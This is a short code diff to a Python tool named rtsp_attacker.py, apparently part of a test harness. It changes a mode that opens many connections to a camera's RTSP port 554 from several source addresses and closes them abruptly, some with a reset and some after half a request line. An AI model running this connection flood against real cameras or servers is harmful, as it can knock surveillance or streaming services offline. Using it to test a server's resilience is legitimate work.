@@ -16,7 +16,8 @@
     rtsp_attacker.py connclose CAMERA SOURCES COUNT
                                                 COUNT connections one after another, spread
                                                 over SOURCES, each closed as soon as it is
-                                                connected: every other one with a reset.
+                                                connected: a third with a reset, a third
+                                                after half a request line.
                                                 Prints the JSON summary when done.
 
 Prints "ready" once the connections are under way, runs until standard input closes, then
@@ -146,8 +147,10 @@ def connclose(camera, sources, count):
             s.bind((sources[i % len(sources)], 0))
             s.settimeout(5)
             s.connect((camera, 554))
-            if i % 2:
+            if i % 3 == 1:
                 s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, b"\x01\x00\x00\x00\x00\x00\x00\x00")
+            elif i % 3 == 2:
+                s.send(TRICKLE[:20])
             stats["connected"] += 1
         except OSError:
             stats["failed"] += 1
